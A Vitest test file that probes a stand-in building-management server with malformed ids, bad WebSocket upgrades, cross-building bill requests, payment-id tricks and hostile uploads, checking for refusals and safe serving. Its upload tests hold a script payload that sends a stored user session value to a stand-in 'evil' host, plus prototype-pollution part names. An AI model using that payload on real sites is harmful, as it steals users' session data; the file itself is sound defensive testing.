// @vitest-environment node
import { request } from 'node:http';
import { toJalaali } from 'jalaali-js';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { demoUsers } from './seed.mjs';
import { startServer } from './server.mjs';

/**
 * One server and two tokens serve the whole file, so buildings, bills and payments written by one
 * test are still there for the later ones. Tests therefore compare counts before and after, and
 * use bill ids that no other test spends.
 */
let server;
let token;
let residentToken;

async function tokenOf(userName) {
  const post = (path, body) => fetch(server.url + path, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
  await post('api/account/login/', { userName });
  return (await (await post('api/account/submitLogin/', { userName, code: '11111' })).json()).token;
}

beforeAll(async () => {
  server = await startServer({ port: 0, log: () => {} });
  token = await tokenOf(demoUsers.manager);
  residentToken = await tokenOf(demoUsers.resident);
});

afterAll(() => server.close());

/** Sends the path exactly as written (no client-side normalising), with an optional raw body. */
function raw(method, path, { body, headers = {}, signedIn = true, as = null } = {}) {
  // Only the host and port come from the parsed URL. The path goes to Node's `request` untouched,
  // because fetch would resolve or re-encode parts of it before sending.
  const { hostname, port } = new URL(server.url);
  return new Promise((resolve, reject) => {
    // The caller's headers come last, so multipart requests can replace the JSON content type.
    const all = { 'Content-Type': 'application/json', ...headers };
    // Requests go out as the manager unless `as` is 'resident'; `signedIn: false` leaves the
    // header out altogether.
    if (signedIn) all.Authorization = 'Bearer ' + (as === 'resident' ? residentToken : token);
    const req = request({ hostname, port, path, method, headers: all }, (res) => {
      const chunks = [];
      res.on('data', (c) => chunks.push(c));
      res.on('end', () => resolve({ status: res.statusCode, headers: res.headers, text: Buffer.concat(chunks).toString('utf8') }));
    });
    req.on('error', reject);
    if (body !== undefined) req.write(body);
    req.end();
  });
}

/**
 * A refusal in the server's own shape when it is JSON; and the server still answers afterwards.
 * `refusedWith200` is a refusal of a write the app reads only from a 200: a 200 with success false.
 */
const refusedWith200 = 'refused with 200';
/**
 * Also used for requests that should succeed: with a plain 200 it checks just the status and that
 * the server still answers. The marker `refusedWith200` is what asks for a failed result inside a
 * 200.
 */
async function expectRefusedAndServing(reply, status) {
  if (status === refusedWith200) {
    expect(reply.status).toBe(200);
    expect(JSON.parse(reply.text)).toMatchObject({ success: false, id: 0, message: expect.any(String) });
  } else expect(reply.status).toBe(status);
  // The body is checked only when a 400 declares JSON, since other refusals may carry a page or
  // nothing.
  if (status === 400 && /json/.test(reply.headers['content-type'] ?? '')) {
    expect(JSON.parse(reply.text)).toMatchObject({ success: false, id: 0, message: expect.any(String) });
  }
  // A handler that threw outside the server's error handling could have ended the process or left
  // it hanging; a second request shows that it did not.
  expect((await raw('GET', '/health')).status).toBe(204);
}

const BOUNDARY = 'probe-boundary';

/** A multipart body written by hand, so that part names go exactly as given. */
function multipart(parts) {
  // A part with a third element is a file, even if that name is empty; without it the part is a
  // text field. Values may be texts or buffers, as Buffer.from takes both.
  const chunks = [];
  for (const [name, value, fileName] of parts) {
    const disposition = `form-data; name="${name}"` + (fileName === undefined ? '' : `; filename="${fileName}"`);
    const type = fileName === undefined ? '' : '\r\nContent-Type: application/octet-stream';
    chunks.push(Buffer.from(`--${BOUNDARY}\r\nContent-Disposition: ${disposition}${type}\r\n\r\n`), Buffer.from(value), Buffer.from('\r\n'));
  }
  // The closing marker has two more dashes; the CRLF before it was already written with the last
  // part and does not belong to that part's value.
  chunks.push(Buffer.from(`--${BOUNDARY}--\r\n`));
  return Buffer.concat(chunks);
}
const multipartType = { 'Content-Type': `multipart/form-data; boundary=${BOUNDARY}` };

/**
 * A valid building form; overrides are spread last, so a row spoils one field and leaves the rest
 * acceptable.
 */
const form = (overrides) =>
  JSON.stringify({ title: 'برج', numberOfUnits: 3, nFirstChargeDate: '1403/01/01', deadlineDays: 0, penaltyPercent: 0, funds: 0, ...overrides });

describe('the stand-in under bad requests', () => {
  // decodeURIComponent throws on `%ZZ` and on the cut `%E0%A4%A`, and that must turn into a 400,
  // even without a token, where a 401 might be expected. 1e308 is a finite number but no safe
  // integer, so it fails as an id in JSON; as header text it fails for not being plain digits, as
  // does "-1".
  it.each([
    ['a broken escape in an id, signed in', 'GET', '/api/building/findById/%ZZ', {}],
    ['a broken escape in an id, without a token', 'GET', '/api/building/findById/%ZZ', { signedIn: false }],
    ['a broken escape in a delete', 'DELETE', '/api/building/delete/%E0%A4%A', {}],
    ['a cut multi-byte escape', 'GET', '/api/building/findById/%E0%A4%A', {}],
    ['an id sent as text', 'PUT', '/api/building/edit', { body: form({ id: '1' }), headers: { BuildingId: '1' } }],
    ['an id of 1e308', 'PUT', '/api/building/edit', { body: form({ id: 1e308 }), headers: { BuildingId: '1' } }],
    ['a member id sent as text', 'PUT', '/api/responsible/edit', { body: '{"id":"5"}', headers: { BuildingId: '1' } }],
    ['a context header that is not a number', 'GET', '/api/building/Dashboard', { headers: { BuildingId: '1e308' } }],
    ['a context header with a sign', 'GET', '/api/building/Dashboard', { headers: { BuildingId: '-1' } }],
    ['a bad flag in the query', 'GET', '/api/building/divisionMethods?isReceipt=%ZZ', {}],
  ])('answers 400 and keeps serving: %s', async (_case, method, path, options) => {
    const reply = await raw(method, path, options);
    expect(reply.status).toBe(400);
    expect(JSON.parse(reply.text)).toMatchObject({ success: false, id: 0 });
    expect((await raw('GET', '/health')).status).toBe(204);
  });

  // The app reads a new building's refusal only from a 200.
  it.each([
    ['a unit count sent as text', { body: form({ numberOfUnits: '4' }) }],
    ['a unit count of 1e308', { body: '{"title":"a","numberOfUnits":1e308,"nFirstChargeDate":"1403/01/01"}' }],
    ['a deadline of 4.5', { body: form({ deadlineDays: 4.5 }) }],
    ['a body that is not JSON', { body: '{"title":' }],
    ['a body that is JSON but no object', { body: '[1,2]' }],
  ])('answers a new building of %s with 200 and success false, stores nothing and keeps serving', async (_case, options) => {
    // Taken just before the request, because earlier tests may have added buildings to the shared
    // data.
    const before = server.db.buildings.length;
    await expectRefusedAndServing(await raw('POST', '/api/building/create', options), refusedWith200);
    expect(server.db.buildings.length).toBe(before);
  });

  // The counterpart of the refusals: the checks must not catch valid input. The funds of
  // 5,000,000,000 lie above the 2,147,483,647 that limits ids and counts, so amounts of money must
  // not be held to that limit.
  it('still takes well-formed whole numbers', async () => {
    const created = await raw('POST', '/api/building/create', { body: form({ numberOfUnits: 4, funds: 5_000_000_000 }) });
    expect(created.status).toBe(200);
    expect(JSON.parse(created.text).success).toBe(true);
    expect((await raw('GET', '/api/building/findById/1')).status).toBe(200);
  });
});

describe('the chat hub under bad upgrades', () => {
  /** A WebSocket upgrade of the path as written; the status the server answers it with. */
  function upgrade(path) {
    const { hostname, port } = new URL(server.url);
    // Node reports a refused upgrade as an ordinary 'response' and an accepted one as 'upgrade'.
    // Both resolve with the status, so a socket opened by mistake shows up as 101 in the assertion
    // instead of leaving the test waiting.
    return new Promise((resolve, reject) => {
      const headers = { Connection: 'Upgrade', Upgrade: 'websocket', 'Sec-WebSocket-Version': '13', 'Sec-WebSocket-Key': 'dGhlIHNhbXBsZSBub25jZQ==' };
      const req = request({ hostname, port, path, headers });
      req.on('response', (res) => {
        // Drains the reply's body, without which the connection would stay occupied.
        res.resume();
        resolve(res.statusCode);
      });
      req.on('upgrade', (res, socket) => {
        socket.destroy();
        resolve(res.statusCode);
      });
      req.on('error', reject);
      req.end();
    });
  }

  // Read as a URL, "//" has an empty host and cannot be parsed, hence 400 where the others get
  // 401. "//chat" does parse, but with chat as the host rather than the path.
  it.each([
    ['the path "//" without a token', '//', 400],
    ['the path "//chat" (a host named chat) without a token', '//chat', 401],
    ['the hub without a token', '/chat', 401],
    ['the hub with an unknown token and connection', '/chat?id=x&access_token=y', 401],
    ['a broken escape', '/chat%ZZ', 401],
  ])('refuses %s and keeps serving', async (_case, path, status) => {
    expect(await upgrade(path)).toBe(status);
    expect((await raw('GET', '/health')).status).toBe(204);
  });
});

/**
 * An HTML page with a script, sent under picture names to show that neither the name nor the
 * declared type gets it stored.
 */
const page = '<!doctype html><script>fetch("//evil/" + localStorage.getItem("capacitor-storage_CurrentUser"))</script>';
/**
 * Twelve bytes are enough: pictureType wants more than 8 and compares the first four, and the
 * picture itself is not decoded.
 */
const png = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0]);
/**
 * This and the next two lists hold the text fields of requests that are accepted, so the part a
 * row adds decides the outcome.
 */
const profile = [['firstName', 'سارا'], ['lastName', 'محمدی']];
const advert = [['id', '0'], ['title', 'آگهی'], ['mobile', '09120000003'], ['serviceCategoryId', '11'], ['zoneId', '4']];
const bulletin = [['description', 'متن'], ['title', 'اعلان']];

describe('uploads under bad parts', () => {
  // Two rules meet here. One bad picture refuses the whole request, even next to a good one. A
  // part with an unknown name, `__proto__` and `constructor` included, is ignored and the write
  // goes through; the last row fails because a factor with nothing else lacks its required fields.
  it.each([
    ['an HTML page as the profile picture', '/api/person/register/', [...profile, ['PicFile', page, 'a.png']], {}, refusedWith200],
    ['an HTML page among advertisement pictures', '/api/service/create/', [...advert, ['ServiceFiles', png, 'a.png'], ['ServiceFiles', page, 'b.png']], {}, refusedWith200],
    ['a text file on a bulletin', '/api/bulletin/create', [...bulletin, ['Files', 'just text', 'a.jpg']], { BuildingId: '1' }, refusedWith200],
    ['an HTML page as a factor picture', '/api/factor/create', [['buildingId', '1'], ['paidPrice', '1'], ['nPaidDate', '1403/01/05'], ['emergencyChargeId', '100011'], ['factorFiles', page, 'a.png']], { BuildingId: '1' }, refusedWith200],
    ['a field and a file named __proto__ in a profile', '/api/person/register/', [...profile, ['__proto__', 'x'], ['__proto__', png, 'a.png']], {}, 200],
    ['a file named __proto__ on a bulletin', '/api/bulletin/create', [...bulletin, ['__proto__', png, 'a.png']], { BuildingId: '1' }, 200],
    ['parts named constructor and toString in an advertisement', '/api/service/create/', [...advert, ['constructor', 'x'], ['toString', png, 'a.png']], {}, 200],
    ['only a part named __proto__ on a factor', '/api/factor/create', [['__proto__', png, 'a.png']], { BuildingId: '1' }, refusedWith200],
  ])('answers %s as a real server would, and keeps serving', async (_case, path, parts, headers, status) => {
    const reply = await raw('POST', path, { body: multipart(parts), headers: { ...multipartType, ...headers } });
    await expectRefusedAndServing(reply, status);
  });

  it('stored nothing but pictures, and serves uploads so that no script runs', async () => {
    // Looks back over the rows above, so it depends on their having run first against the same
    // server.
    expect([...server.db.uploads.values()].some((u) => u.bytes.includes('<script'))).toBe(false);
    // The opposite mismatch: PNG bytes named page.html are accepted, and the stored extension
    // follows the bytes, which the pattern below confirms.
    const saved = await raw('POST', '/api/person/register/', { body: multipart([...profile, ['PicFile', png, 'page.html']]), headers: multipartType });
    expect(saved.status).toBe(200);
    const pic = server.db.users.find((u) => u.userName === demoUsers.manager).pic;
    expect(pic).toMatch(/^uploads\/.+\.png$/);
    // Put straight into the store, past the upload checks, to test serving by itself: sendUpload
    // must turn a type that is not an image into application/octet-stream.
    server.db.uploads.set('left-over.html', { type: 'text/html', bytes: Buffer.from(page) });
    for (const [path, type] of [['/' + pic, 'image/png'], ['/uploads/left-over.html', 'application/octet-stream']]) {
      // Uploads are fetched without a token, and both files must carry the protective headers, the
      // genuine picture too.
      const { status, headers } = await raw('GET', path, { signedIn: false });
      expect([status, headers['content-type'], headers['x-content-type-options']]).toEqual([200, type, 'nosniff']);
      expect(headers['content-security-policy']).toContain("default-src 'none'");
      expect(headers['content-security-policy']).toContain('sandbox');
    }
  });
});

describe('bill issues of another building', () => {
  // «برج آفتاب» has this month's period of constant charges to issue.
  const { jy, jm } = toJalaali(new Date());
  // The first day of the current Jalali month in the server's format: year 1403 and month 5 give
  // "1403/05/01". It is computed from today's date because a fixed period would stop being the
  // current one.
  const period = `${jy}/${String(jm).padStart(2, '0')}/01`;
  // The manager of «مجتمع یاس» names the period, emergency charge and receipt of «برج آفتاب».
  it.each([
    ['previews the receipt', 'GET', '/api/bill/PreviewReceiptBills?receiptId=4', '2'],
    ['issues the receipt', 'POST', '/api/bill/GenerateReceiptBills?receiptId=4', '2'],
    ['previews the emergency charge', 'GET', '/api/bill/PreviewEmergencyChargeBills?emergencyChargeId=3', '2'],
    ['issues the emergency charge', 'POST', '/api/bill/GenerateEmergencyChargeBills?emergencyChargeId=3', '2'],
    ['previews the charge period', 'GET', '/api/bill/PreviewChargeBills?issueDate=' + period, '2'],
    ['issues the charge period', 'POST', '/api/bill/generateChargeBills?issueDate=' + period, '2'],
    ['issues a period named __proto__', 'POST', '/api/bill/generateChargeBills?issueDate=__proto__', '1'],
    ['previews a period named constructor', 'GET', '/api/bill/PreviewChargeBills?issueDate=constructor', '1'],
  ])('refuses when it %s', async (_case, method, path, buildingId) => {
    // Only the POST rows send a body, an empty JSON object; what to issue is named in the query.
    const reply = await raw(method, path, { body: method === 'POST' ? '{}' : undefined, headers: { BuildingId: buildingId } });
    await expectRefusedAndServing(reply, 400);
  });

  // Issues the same three things with their own building in the header, which shows that the
  // refusals above came from the building and not from wrong ids.
  it('leaves them to the manager of their own building', async () => {
    // Counted after the refused attempts; the difference of 8 is 3 + 3 + 2.
    const bills = server.db.bills.length;
    for (const path of ['/api/bill/GenerateReceiptBills?receiptId=4', '/api/bill/GenerateEmergencyChargeBills?emergencyChargeId=3', '/api/bill/generateChargeBills?issueDate=' + period]) {
      const reply = await raw('POST', path, { body: '{}', headers: { BuildingId: '1' } });
      expect([reply.status, JSON.parse(reply.text).success]).toEqual([200, true]);
    }
    // three units for the receipt and the period, the two units the emergency charge names
    expect(server.db.bills.length - bills).toBe(8);
  });
});

describe('payment pages under bad ids', () => {
  let id;
  // Opens one online payment for bill 1020, from the resident's unit 11. The following tests share
  // its id and leave it unpaid, so this bill must not be settled elsewhere in the file.
  beforeAll(async () => {
    const reply = await raw('POST', '/api/payment/onlineRequest', { as: 'resident', body: '{"billIds":[1020]}', headers: { BuildingId: '1', UnitId: '11' } });
    id = JSON.parse(reply.text).id;
  });

  // Number() would read each of these as the real id: for 7, the texts "7.0", "0x7", " 7", "+7",
  // "7e0" and "0000000000007" all give 7. The server has to accept digits only, at most ten of
  // them, so the last form fails by its length.
  it.each([
    ['a decimal point', (n) => `${n}.0`],
    ['hexadecimal', (n) => '0x' + n.toString(16)],
    ['a leading space', (n) => '%20' + n],
    ['a plus that reads as a space', (n) => '+' + n],
    ['a sign', (n) => '%2B' + n],
    ['an exponent', (n) => `${n}e0`],
    ['leading zeros beyond the range', (n) => '0'.repeat(12) + n],
  ])('finds no payment for an id with %s, to show or to pay', async (_case, written) => {
    // Showing and paying are separate routes, so both have to refuse the id; neither asks for a
    // token.
    for (const [method, path] of [['GET', 'api/payment/online'], ['POST', 'api/payment/online/pay']]) {
      await expectRefusedAndServing(await raw(method, `/${path}?paymentId=${written(id)}`, { signedIn: false }), 404);
    }
    // A status of 404 alone would not prove that nothing happened; the bill itself must still be
    // unpaid.
    expect(server.db.bills.find((b) => b.id === 1020).paid).toBe(false);
  });

  it('shows the page for the id in plain digits', async () => {
    // The payment opened in beforeAll is still valid, so the 404s above came from the way the id
    // was written.
    expect((await raw('GET', `/api/payment/online?paymentId=${id}`, { signedIn: false })).status).toBe(200);
  });

  it('refuses a second page once its bills were paid or reported meanwhile, and pays nothing twice', async () => {
    const request = async (billIds) =>
      JSON.parse((await raw('POST', '/api/payment/onlineRequest', { as: 'resident', body: JSON.stringify({ billIds }), headers: { BuildingId: '1', UnitId: '11' } })).text).id;
    // All three pages are opened while their bills are still due. The second shares bill 1017 with
    // the first, and the third has 1018 to itself.
    const first = await request([1016, 1017]);
    const second = await request([1017]);
    const third = await request([1018]);
    // Paying answers with a redirect for the browser, and it settles 1016 and 1017 together, which
    // makes the second page stale.
    expect((await raw('POST', `/api/payment/online/pay?paymentId=${first}`, { signedIn: false })).status).toBe(303);
    // A cash report is not yet a payment, but it takes the bill all the same: 1018 gets a pending
    // row and the third page must stop working.
    const cash = await raw('POST', '/api/payment/cash', { as: 'resident', body: '{"billId":1018}', headers: { BuildingId: '1', UnitId: '11' } });
    expect(JSON.parse(cash.text).success).toBe(true);
    for (const taken of [second, third]) {
      // The bills are checked again both when the page is shown and when it is paid, since their
      // state can change after the page was opened.
      expect((await raw('GET', `/api/payment/online?paymentId=${taken}`, { signedIn: false })).status).toBe(409);
      expect((await raw('POST', `/api/payment/online/pay?paymentId=${taken}`, { signedIn: false })).status).toBe(409);
    }
    const rows = (billId) => server.db.transactions.filter((t) => t.billId === billId).map((t) => t.kind);
    // One row for each bill: a second payment of 1017 would add another 'income', and paying the
    // third page would put one beside the 'pending' of 1018.
    expect([rows(1016), rows(1017), rows(1018)]).toEqual([['income'], ['income'], ['pending']]);
  });
});

describe('the building context without a unit', () => {
  const building = { BuildingId: '1' };
  const unit = { BuildingId: '1', UnitId: '11' };
  // A resident who sends just the building gets 400, even for the own unit. With a unit in the
  // context, the resident's own data opens and another unit is a 403. The unit list works the
  // other way round: it belongs to the manager's context without a unit, so the manager is refused
  // too when coming from unit 12. A null in the second column means the manager's token.
  it.each([
    ['the unit list', 'resident', '/api/unit/getAll?pageNumber=1', building, 400],
    ['another unit', 'resident', '/api/unit/findById/12', building, 400],
    ['the own unit', 'resident', '/api/unit/findById/11', building, 400],
    ['the transactions of every unit', 'resident', '/api/transaction/all?pageNumber=1', building, 400],
    ['every failure report', 'resident', '/api/failureReport/getAll?pageNumber=1', building, 400],
    ['another unit, from the own unit', 'resident', '/api/unit/findById/12', unit, 403],
    ['the own unit, from it', 'resident', '/api/unit/findById/11', unit, 200],
    ['the own transactions', 'resident', '/api/transaction/all?pageNumber=1', unit, 200],
    ['the own failure reports', 'resident', '/api/failureReport/getAll?pageNumber=1', unit, 200],
    ['the unit list, by the manager', null, '/api/unit/getAll?pageNumber=1', building, 200],
    ['the unit list, from the own unit', 'resident', '/api/unit/getAll?pageNumber=1', unit, 400],
    ['the unit list, from the rented unit', 'resident', '/api/unit/getAll?pageNumber=1', { BuildingId: '1', UnitId: '13' }, 400],
    ['the unit list, by the manager from the own unit', null, '/api/unit/getAll?pageNumber=1', { BuildingId: '1', UnitId: '12' }, 400],
    ['a unit, by the manager', null, '/api/unit/findById/12', building, 200],
    ['the transactions, by the manager', null, '/api/transaction/all?pageNumber=1', building, 200],
    ['the failure reports, by the manager', null, '/api/failureReport/getAll?pageNumber=1', building, 200],
  ])('answers a request for %s by the right status', async (_case, as, path, headers, status) => {
    // The rows with 400 also get their JSON body checked; those with 200 and 403 are checked by
    // status alone.
    await expectRefusedAndServing(await raw('GET', path, { as, headers }), status);
  });
});
